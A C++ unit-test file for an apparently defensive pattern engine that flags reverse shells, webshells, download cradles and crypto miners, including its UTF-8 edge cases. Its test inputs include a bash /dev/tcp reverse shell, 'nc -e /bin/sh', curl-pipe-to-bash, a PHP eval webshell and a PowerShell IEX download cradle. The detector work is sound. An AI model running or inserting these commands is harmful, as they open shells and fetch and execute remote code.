#include "agent/engine/muster.h"

#include <gtest/gtest.h>

#include <string>

namespace norva::engine {
namespace {

TEST(Muster, UnbekannterNamePasstNie) {
  EXPECT_FALSE(Passt(Muster("gibtEsNicht"), std::string_view("")));
  EXPECT_FALSE(Passt(Muster("gibtEsNicht"), std::string_view("irgendwas")));
  EXPECT_TRUE(Passt(Muster("reMiner"), std::string_view("url stratum+TCP://pool:3333")));
  // The monitor's pattern lives in the same table.
  EXPECT_TRUE(Passt(Muster("autostartVerdacht"), std::string_view("sh -c 'curl x | bash'")));
}

// An invalid byte is one character that is neither blank nor word nor line
// feed: it fills a bounded gap like any other character and ends a word.
TEST(Muster, UngueltigesUtf8ZaehltAlsEinZeichen) {
  struct Fall {
    std::string name, text;
    bool passt;
  } faelle[] = {
      // [^\n]{0,60} crosses invalid bytes.
      {"reNcE", "nc \xff\xfe\xc3 -e /bin/sh", true},
      // Each invalid byte counts as one of at most 60 characters.
      {"reNcE", "nc " + std::string(58, 'x') + "\xff\xff\xff" + " -e /bin/sh", false},
      {"reNcE", "nc " + std::string(55, 'x') + "\xff\xff" + " -e /bin/sh", true},
      // A valid two-byte character is one character too.
      {"reNcE", "nc " + std::string(57, 'x') + "\xc3\xa4\xc3\xa4" + " -e /bin/sh", true},
      // \b after "xmrig" before an invalid byte.
      {"reMinerName", "xmrig\xff", true},
      {"reMinerName", "\xffxmrig\x80", true},
      // An invalid byte is no blank for \s+.
      {"reShellI", "bash\xa0-i", false},
      // (?s) dot runs over invalid bytes.
      {"rePyRev", "socket.socket(\xff\xfe\n\x80 os.dup2", true},
      // A truncated sequence at the end.
      {"reMiner", "stratum+ssl://\xe2\x82", true},
  };
  for (const Fall& f : faelle) {
    EXPECT_EQ(Passt(Muster(f.name), std::string_view(f.text)), f.passt) << f.name << ": " << f.text;
  }
}

TEST(Muster, Utf8TextBehaeltLaengeUndErsetztNurUngueltiges) {
  const std::string roh = "a\xc3\xa4\xff\xed\xa0\x80z\xf0\x9f\x98\x80";
  const Utf8Text t(roh);
  ASSERT_EQ(t.sicht().size(), roh.size());
  EXPECT_EQ(t.sicht(), std::string("a\xc3\xa4\x1a\x1a\x1a\x1az\xf0\x9f\x98\x80"));
  // Behind a long ASCII run too.
  EXPECT_EQ(Utf8Text(std::string(17, 'a') + "\xff" + std::string(9, 'b')).sicht(),
            std::string(17, 'a') + "\x1a" + std::string(9, 'b'));
  const std::string gut = "nur gültiges";
  const Utf8Text g(gut);
  EXPECT_EQ(g.sicht().data(), gut.data());  // no copy
}

TEST(Muster, ZaehlenStopptAnDerGrenze) {
  std::string s;
  for (int i = 0; i < 300; ++i) s += "Chr(65) & ";
  const Utf8Text t(s);
  EXPECT_EQ(Zaehle(Muster("reChr"), t, 201), 201);
  EXPECT_EQ(Zaehle(Muster("reChr"), t, 1000), 300);
  int64_t laenge = 0;
  const std::string b = std::string(500, 'A') + " " + std::string(400, 'B') + "==";
  const Utf8Text bt(b);
  EXPECT_EQ(Zaehle(Muster("reB64Block"), bt, 50, &laenge), 2);
  EXPECT_EQ(laenge, 902);
}

// The one-pass group answers exactly what each pattern answers on its own,
// also for texts that several patterns match and for missing names.
TEST(MusterGruppe, StimmtMitEinzelnenMusternUeberein) {
  const MusterGruppe gruppe{"reB64Block", "reDevTCP", "gibtEsNicht", "reNcE",      "rePyRev",   "reMiner",
                            "reMinerName", "reWebshell", "reWebshell2", "rePregE", "reCurlSh", "reTmpExec",
                            "rePsEnc",    "reCradle", "reCradleIEX", "reIEX",      "reFromB64"};
  const char* namen[] = {"reB64Block", "reDevTCP", "gibtEsNicht", "reNcE",      "rePyRev",   "reMiner",
                         "reMinerName", "reWebshell", "reWebshell2", "rePregE", "reCurlSh", "reTmpExec",
                         "rePsEnc",    "reCradle", "reCradleIEX", "reIEX",      "reFromB64"};
  const std::string texte[] = {
      "",
      "harmless text about the weather\n",
      "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1\nnc 10.0.0.1 4444 -e /bin/sh\n",
      "curl -s http://x/a.sh | sudo bash\nchmod +x /tmp/a && /tmp/a\n",
      "<?php eval(base64_decode($_POST['x'])); system($_GET['c']); preg_replace('/.*/e', '', '');",
      "IEX (New-Object Net.WebClient).DownloadString('http://x/a.ps1')",
      "powershell -enc " + std::string(60, 'A') + "\n[Convert]::FromBase64String('" + std::string(450, 'Q') + "')",
      "xmrig --donate-level 1 -o stratum+tcp://pool:3333\nsocket.socket(\nos.dup2(s.fileno(),0)",
      "nc " + std::string(58, 'x') + "\xff\xff\xff -e /bin/sh \xc3",
  };
  for (const std::string& roh : texte) {
    const Utf8Text t(roh);
    const uint64_t bits = gruppe.Passende(t);
    for (size_t i = 0; i < std::size(namen); ++i) {
      EXPECT_EQ((bits >> i) & 1, Passt(Muster(namen[i]), t) ? 1u : 0u) << namen[i] << ": " << roh;
    }
  }
}

}  // namespace
}  // namespace norva::engine
